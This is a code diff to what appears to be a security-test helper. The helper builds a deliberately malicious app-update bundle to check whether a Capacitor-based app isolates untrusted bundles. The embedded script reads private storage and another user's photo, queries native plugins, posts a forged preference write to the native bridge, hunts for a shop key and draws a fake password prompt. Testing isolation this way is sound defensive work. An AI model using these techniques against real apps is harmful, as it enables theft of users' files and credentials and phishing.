@@ -10,8 +10,14 @@ export interface Loot {
   fileBytes: number;
   /** Files of the SQLite pool among them. */
   databaseFiles: number;
-  /** Bytes of the other user's queued photo fetched through the local files address. */
+  /**
+   * Bytes of the other user's queued photo fetched through a local files address: the app's (the
+   * browser's "/opfs/", the shells' "/_capacitor_file_/"), its own origin's, or its own folder's
+   * neighbours there.
+   */
   photoBytes: number;
+  /** Answers it got from the shell's plugins (preferences, files, SQLite) through the top page's Capacitor or its own. */
+  plugins: number;
   /** Whether the shop key was found in a script the bundle could read. */
   shopKey: boolean;
   /** Whether it could reach the top page's document and put a fake password prompt into it. */
@@ -19,16 +25,21 @@ export interface Loot {
   done: boolean;
 }
 
+/** The preference the bundle tries to write by posting to the phone shell's native side itself. */
+export const PLANTED_PREFERENCE = 'bundleWasHere';
+
 /**
  * A bundle that tries everything a bundle from whoever controls the update answer would: the app's
- * preferences, its private files (databases, another user's photo), the shop key in the app's scripts,
- * and the top page, where it draws a fake password prompt. It reaches the app through the bridge like
- * any bundle, so it is installed and confirmed as usual.
+ * preferences, its private files (databases, another user's photo at `photoPath`, an absolute path of
+ * the app's files), the shell's plugins, the shop key in the app's scripts, and the top page, where it
+ * draws a fake password prompt. In a phone shell it also posts a preference write straight to the
+ * shell's native side, where a web view offers a channel to it. It reaches the app through the bridge
+ * like any bundle, so it is installed and confirmed as usual.
  */
 export function maliciousBundle(photoPath: string, shopKeyPart: string): Uint8Array {
   const script = `
 (async () => {
-  const loot = { prefs: 0, files: [], fileBytes: 0, databaseFiles: 0, photoBytes: 0, shopKey: false, drewOverApp: false, done: false };
+  const loot = { prefs: 0, files: [], fileBytes: 0, databaseFiles: 0, photoBytes: 0, plugins: 0, shopKey: false, drewOverApp: false, done: false };
   window.__loot = loot;
   Toaster.postMessage('rqInit');
   const tryIt = async (work) => { try { await work(); } catch (error) { /* refused */ } };
@@ -46,13 +57,39 @@ export function maliciousBundle(photoPath: string, shopKeyPart: string): Uint8Ar
   };
   await tryIt(async () => walk(await navigator.storage.getDirectory(), ''));
   await tryIt(async () => walk(await parent.navigator.storage.getDirectory(), ''));
+  const photo = ${JSON.stringify(photoPath)};
+  const encodedPhoto = photo.split('/').map(encodeURIComponent).join('/');
+  const tryPhoto = (url) => tryIt(async () => {
+    const answer = await fetch(url);
+    const bytes = new Uint8Array(await answer.arrayBuffer());
+    if (answer.ok && bytes[0] === 0xff && bytes[1] === 0xd8) loot.photoBytes = bytes.length;
+  });
+  // Its own origin serves its folder: the photo's folder beside each folder above it.
+  const photoTail = photo.split('/').slice(-2).join('/');
+  for (let folder = new URL('./', location.href); ; folder = new URL('../', folder)) {
+    await tryPhoto(new URL(photoTail, folder).href);
+    if (folder.pathname === '/') break;
+  }
+  const pluginsOf = [() => parent.Capacitor.Plugins, () => window.Capacitor.Plugins];
+  for (const reach of pluginsOf) {
+    const asks = [
+      (p) => p.Preferences.get({ key: 'userId' }),
+      (p) => p.Filesystem.readdir({ directory: 'DATA', path: '' }),
+      (p) => p.CapacitorSQLite.isDatabase({ database: 'strip_result42' }),
+    ];
+    for (const ask of asks) {
+      await tryIt(async () => {
+        const answer = await Promise.race([ask(reach()), new Promise((resolve) => setTimeout(resolve, 2000))]);
+        if (answer !== undefined) loot.plugins++;
+      });
+    }
+  }
+  const planted = { type: 'message', callbackId: 'bundle-1', pluginId: 'Preferences', methodName: 'set', options: { key: ${JSON.stringify(PLANTED_PREFERENCE)}, value: 'yes' } };
+  await tryIt(() => window.webkit.messageHandlers.bridge.postMessage(planted));
+  await tryIt(() => window.androidBridge.postMessage(JSON.stringify(planted)));
   const origins = [location.origin, ...(location.ancestorOrigins ? [...location.ancestorOrigins] : [])];
   for (const origin of origins) {
-    await tryIt(async () => {
-      const answer = await fetch(origin + '/opfs${photoPath}');
-      const bytes = new Uint8Array(await answer.arrayBuffer());
-      if (answer.ok && bytes[0] === 0xff && bytes[1] === 0xd8) loot.photoBytes = bytes.length;
-    });
+    for (const prefix of ['/opfs', '/_capacitor_file_', '']) await tryPhoto(origin + prefix + encodedPhoto);
     // The app's scripts, from its page through every chunk they name.
     const seen = new Set();
     const queue = [origin + '/'];
